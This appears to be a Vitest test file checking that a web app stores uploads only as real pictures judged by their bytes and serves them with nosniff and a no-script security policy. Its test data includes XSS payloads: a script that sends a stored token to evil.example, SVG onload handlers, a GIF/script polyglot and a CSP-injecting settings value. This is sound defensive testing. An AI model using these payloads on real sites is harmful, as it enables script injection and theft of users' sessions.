import { mkdtempSync, writeFileSync } from 'node:fs';
import { createHash } from 'node:crypto';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { beforeEach, describe, expect, it } from 'vitest';
import { serveApp } from '../src/files/static.js';
import { EVENT, GIF, getControl, JPEG, PNG, signIn, useServer, WEBP, type Caller } from './helpers.js';

const t = useServer();

const UPLOAD_POLICY = "default-src 'none'; img-src 'self'; style-src 'unsafe-inline'; sandbox";
const bytes = (...parts: (Uint8Array | string | number[])[]) =>
  new Uint8Array(Buffer.concat(parts.map((p) => (typeof p === 'string' ? Buffer.from(p, 'latin1') : Buffer.from(p)))));

/** A comment segment right after the JPEG's start marker. */
function jpegWithComment(text: string): Uint8Array {
  const body = Buffer.from(text, 'latin1');
  return bytes(JPEG.subarray(0, 2), [0xff, 0xfe, (body.length + 2) >> 8, (body.length + 2) & 0xff], body, JPEG.subarray(2));
}

const SCRIPT = '<script>fetch("//evil.example/?" + localStorage.getItem("token"))</script>';

/** What each case sends under which client name, and the kind the server must store it as (null: refused). */
const CASES: [string, Uint8Array, string, 'jpg' | 'png' | 'gif' | 'webp' | null][] = [
  ['an SVG with a script', bytes(`<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)">${SCRIPT}</svg>`), 'answer.svg', null],
  ['an HTML page', bytes(`<!doctype html><html><body>${SCRIPT}</body></html>`), 'answer.html', null],
  ['a text named as a picture', bytes('just some words'), 'answer.jpg', null],
  ['an empty file', bytes(''), 'answer.jpg', null],
  ['a picture cut short', JPEG.subarray(0, JPEG.length - 2), 'answer.jpg', null],
  ['a JPEG signature before markup', bytes([0xff, 0xd8, 0xff, 0xe0], `<svg onload=alert(1)>`), 'answer.jpg', null],
  ['a GIF header that is a script', bytes('GIF89a/*\x01\x00\x01\x00\x00\x00\x00*/=1;alert(1)//;'), 'answer.gif', null],
  ['a PNG with a page after its end', bytes(PNG, `<html>${SCRIPT}</html>`), 'answer.png', null],
  ['a JPEG with markup in its comment', jpegWithComment(`<svg onload=alert(1)>${SCRIPT}`), 'answer.jpg', null],
  ['a JPEG named .png', JPEG, 'answer.png', 'jpg'],
  ['a PNG named .jpg', PNG, 'answer.jpg', 'png'],
  ['a GIF', GIF, 'answer.jpg', 'gif'],
  ['a WebP', WEBP, 'answer.jpg', 'webp'],
  ['a JPEG with a plain comment', jpegWithComment('taken at the stand, <3'), 'answer.jpg', 'jpg'],
];

/** Every way a picture reaches the server, with the kinds each takes (chat images are JPEG or PNG). */
const FAMILIES: [string, (me: Caller, file: Blob, name: string) => Promise<{ status: number; body: any }>, string[]][] = [
  [
    'quest photo answer',
    (me, file, name) =>
      me.form('/tables/row/add?table=fest-logs', [
        ['username', 'demo'],
        ['uid', 'B'],
        ['question', 'Сфотографируйте стенд'],
        ['answerPhoto', file, name],
        ['score', '1'],
      ]),
    ['jpg', 'png', 'gif', 'webp'],
  ],
  ['profile photo', (me, file, name) => me.form('/users/profile/edit', [['photo', file, name]]), ['jpg', 'png', 'gif', 'webp']],
  [
    'participants row photo',
    async (me, file, name) => {
      const id = (await me.call('/users/profile')).body._id;
      return me.form(`/tables/row/edit?table=participants&row=${id}`, [['photo', file, name]]);
    },
    ['jpg', 'png', 'gif', 'webp'],
  ],
  [
    'chat image',
    (me, file, name) =>
      me.form('/chats/message/add?chat=2', [
        ['text', ''],
        ['file', file, name],
      ]),
    ['jpg', 'png'],
  ],
  [
    'gallery upload',
    (me, file, name) => me.form('/gallery/photo/add?album=public', [['photo', file, name]]),
    ['jpg', 'png', 'gif', 'webp'],
  ],
];

const uploads = async (): Promise<{ path: string; type: string }[]> =>
  (await getControl(t.base, `/state?event=${EVENT}&part=files`)).body.files;

describe('uploads are pictures by their bytes', () => {
  let me: Caller;
  beforeEach(async () => {
    me = await signIn(t.base, 'demo');
  });

  it.each(CASES)('%s', async (_name, data, filename, kind) => {
    for (const [family, send, takes] of FAMILIES) {
      const before = await uploads();
      // The client's declared type claims a picture every time; only the bytes count.
      const res = await send(me, new Blob([data], { type: 'image/jpeg' }), filename);
      const stored = (await uploads()).filter((f) => !before.some((b) => b.path === f.path));
      if (kind !== null && takes.includes(kind)) {
        expect(res.status, family).toBe(200);
        expect(stored.length, family).toBeGreaterThan(0);
        for (const f of stored) expect(f.path.endsWith(`.${kind}`), `${family}: ${f.path}`).toBe(true);
      } else {
        expect(res, family).toMatchObject({ status: 400, body: { error: 'bad_request' } });
        expect(res.body.message, family).toMatch(/is not a picture/);
        expect(stored, family).toEqual([]);
      }
    }
  });

  it('leaves the row, the record and the album as they were when a picture is refused', async () => {
    const profile = (await me.call('/users/profile')).body;
    const logs = (await getControl(t.base, `/state?event=${EVENT}&part=tables`)).body.tables['fest-logs'].rows.length;
    const gallery = (await getControl(t.base, `/state?event=${EVENT}&part=gallery`)).body.gallery.public.length;
    for (const [, send] of FAMILIES) await send(me, new Blob(['<svg onload=alert(1)>']), 'x.svg');
    expect((await me.call('/users/profile')).body.photo).toBe(profile.photo);
    expect((await getControl(t.base, `/state?event=${EVENT}&part=tables`)).body.tables['fest-logs'].rows.length).toBe(logs);
    expect((await getControl(t.base, `/state?event=${EVENT}&part=gallery`)).body.gallery.public.length).toBe(gallery);
  });
});

describe('served files that could hold script', () => {
  it.each([
    ['an upload', 'upload', 'image/png'],
    ['an organisers’ SVG', 'static/common/icons/news.svg', 'image/svg+xml'],
  ])('%s runs nothing: nosniff and a policy with no script', async (_name, path, type) => {
    let at = path;
    if (path === 'upload') {
      const me = await signIn(t.base, 'demo');
      await me.form('/users/profile/edit', [['photo', new Blob([PNG]), 'photo.svg']]);
      at = (await me.call('/users/profile')).body.photo;
    }
    const res = await fetch(`${t.base}/${at}`);
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toBe(type);
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(res.headers.get('content-security-policy')).toBe(UPLOAD_POLICY);
  });
});

describe("the app's page", () => {
  const dir = mkdtempSync(join(tmpdir(), 'app-page-'));
  writeFileSync(
    join(dir, 'index.html'),
    `<!doctype html><link rel="stylesheet" href="styles.css" media="print" onload="this.media='all'"><app-root></app-root>`,
  );
  writeFileSync(join(dir, 'main.js'), 'console.log(1)');
  writeFileSync(
    join(dir, 'settings.json'),
    JSON.stringify({ httpApiHost: 'https://api.example:8443/x/', socketApiHost: 'wss://live.example/socket' }),
  );
  const app = useServer({ appDir: dir });

  const policyOf = (header: string | null) =>
    Object.fromEntries((header ?? '').split('; ').map((d) => [d.split(' ')[0], d.split(' ').slice(1)]));
  const handlerHash = `'sha256-${createHash('sha256').update("this.media='all'").digest('base64')}'`;

  it.each(['/', '/agenda/tabs/day'])(
    '%s gets a policy for its own files and the platform of settings.json, and no framing',
    async (path) => {
      const res = await fetch(app.base + path);
      expect(res.headers.get('x-frame-options')).toBe('DENY');
      const policy = policyOf(res.headers.get('content-security-policy'));
      expect(policy['frame-ancestors']).toEqual(["'none'"]);
      expect(policy['object-src']).toEqual(["'none'"]);
      // The build's stylesheet loader is the one inline script the page may run.
      expect(policy['script-src']).toEqual(["'self'", 'https://api.example:8443', "'unsafe-hashes'", handlerHash]);
      expect(policy['connect-src']).toEqual(["'self'", 'https://api.example:8443', 'wss://live.example']);
      expect(policy['img-src']).toEqual(["'self'", 'data:', 'blob:', 'https://api.example:8443']);
      expect(policy['style-src']).toEqual(["'self'", "'unsafe-inline'"]);
    },
  );

  it('leaves the page’s other files without it', async () => {
    expect((await fetch(`${app.base}/main.js`)).headers.get('content-security-policy')).toBeNull();
  });

  it.each([
    ['empty addresses', { httpApiHost: '', socketApiHost: '' }, ["'self'"]],
    ['addresses of the wrong scheme', { httpApiHost: 'ws://a.example/', socketApiHost: 'https://b.example/' }, ["'self'"]],
    ['a text that would add a source', { httpApiHost: "https://a.example 'unsafe-inline'", socketApiHost: 7 }, ["'self'"]],
    [
      'the addresses the tests serve',
      { httpApiHost: 'http://127.0.0.1:4000/', socketApiHost: 'ws://127.0.0.1:4000/socket' },
      ["'self'", 'http://127.0.0.1:4000', 'ws://127.0.0.1:4000'],
    ],
  ])('takes the platform from the given settings: %s', (_name, settings, connect) => {
    const reply = serveApp(dir, '/', settings);
    expect(policyOf(reply.headers!['Content-Security-Policy'])['connect-src']).toEqual(connect);
  });
});
